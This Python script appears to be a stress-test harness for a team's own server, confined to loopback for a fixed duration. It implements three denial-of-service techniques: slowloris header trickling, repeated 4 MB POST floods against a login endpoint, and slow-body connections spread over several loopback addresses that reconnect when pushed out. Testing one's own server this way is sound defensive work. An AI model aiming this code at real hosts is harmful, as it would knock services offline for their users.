#!/usr/bin/env python3
"""Hostile phones against the team server, on loopback only, for a bounded time.

egrenage PORT SECONDES [CONNEXIONS] [LECTEURS]: connections that send one byte of a head every
  second, and slow readers that ask for /gros.bin and never read.
corps PORT SECONDES [CLIENTS]: clients posting 4 MB bodies to /api/wifi/login in a loop.
corps-egrenes PORT SECONDES [CONNEXIONS] [APPAREILS]: connections from APPAREILS loopback addresses
  (127.0.0.2 and on, as devices of their own) that announce a 4 MiB sign-in body and send one byte of
  it every 3 seconds, coming back when pushed out.
Prints one JSON line of what it did when the time is up."""
import json
import socket
import sys
import threading
import time

HOTE = "127.0.0.1"  # loopback only


def egrenage(port, secondes, connexions=1100, lecteurs=16):
    fin = time.monotonic() + secondes
    prises, lents = [], []
    for _ in range(connexions):
        try:
            s = socket.create_connection((HOTE, port), timeout=2)
            s.setblocking(False)
            s.send(b"G")
            prises.append(s)
        except OSError:
            pass
    for _ in range(lecteurs):
        s = socket.create_connection((HOTE, port), timeout=2)
        s.sendall(f"GET /gros.bin HTTP/1.1\r\nHost: {HOTE}\r\n\r\n".encode())
        lents.append(s)
    envoyes = 0
    while time.monotonic() < fin:
        for i, s in enumerate(prises):
            try:
                s.send(b"E")
                envoyes += 1
            except OSError:
                # Pushed out to make room: come back, as a real attacker would.
                try:
                    n = socket.create_connection((HOTE, port), timeout=2)
                    n.setblocking(False)
                    n.send(b"G")
                    prises[i] = n
                except OSError:
                    pass
        time.sleep(1)
    for s in prises + lents:
        s.close()
    return {"connexions": len(prises), "lecteurs_lents": len(lents), "octets_egrenes": envoyes}


def corps(port, secondes, clients=8):
    fin = time.monotonic() + secondes
    gros = b'{"identifiant":"awa","pin_hash_hex":"' + b"7" * (4 * 1024 * 1024 - 64) + b'"}'
    tete = f"POST /api/wifi/login HTTP/1.1\r\nHost: {HOTE}\r\nContent-Length: {len(gros)}\r\n\r\n".encode()
    compte = {"envois": 0}
    verrou = threading.Lock()

    def client():
        while time.monotonic() < fin:
            try:
                with socket.create_connection((HOTE, port), timeout=10) as s:
                    s.sendall(tete + gros)
                    while s.recv(65536):
                        pass
                with verrou:
                    compte["envois"] += 1
            except OSError:
                time.sleep(0.05)

    fils = [threading.Thread(target=client) for _ in range(clients)]
    for f in fils:
        f.start()
    for f in fils:
        f.join()
    return {"clients": clients, **compte}


def corps_egrenes(port, secondes, connexions=20, appareils=4):
    fin = time.monotonic() + secondes
    tete = (f"POST /api/wifi/login HTTP/1.1\r\nHost: {HOTE}\r\nContent-Length: {4 * 1024 * 1024}\r\n\r\n{{").encode()

    def ouvrir(i):
        try:
            s = socket.socket()
            s.bind((f"127.0.0.{2 + i % appareils}", 0))
            s.settimeout(2)
            s.connect((HOTE, port))
            s.sendall(tete)
            s.setblocking(False)
            return s
        except OSError:
            return None

    prises = [ouvrir(i) for i in range(connexions)]
    ouvertures, octets = sum(p is not None for p in prises), 0
    while time.monotonic() < fin:
        for i, s in enumerate(prises):
            try:
                if s is None:
                    raise OSError
                try:
                    s.recv(4096)
                    raise OSError  # an answer or a close: the server pushed this body out
                except BlockingIOError:
                    pass  # nothing to read: still held
                s.send(b" ")
                octets += 1
            except OSError:
                if s is not None:
                    s.close()
                prises[i] = ouvrir(i)
                ouvertures += prises[i] is not None
        time.sleep(3)
    for s in prises:
        if s is not None:
            s.close()
    return {"connexions": connexions, "appareils": appareils, "ouvertures": ouvertures, "octets_egrenes": octets}


MODES = {"egrenage": egrenage, "corps": corps, "corps-egrenes": corps_egrenes}

if __name__ == "__main__":
    mode, port, secondes = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
    extra = [int(a) for a in sys.argv[4:]]
    print(json.dumps(MODES[mode](port, secondes, *extra)))
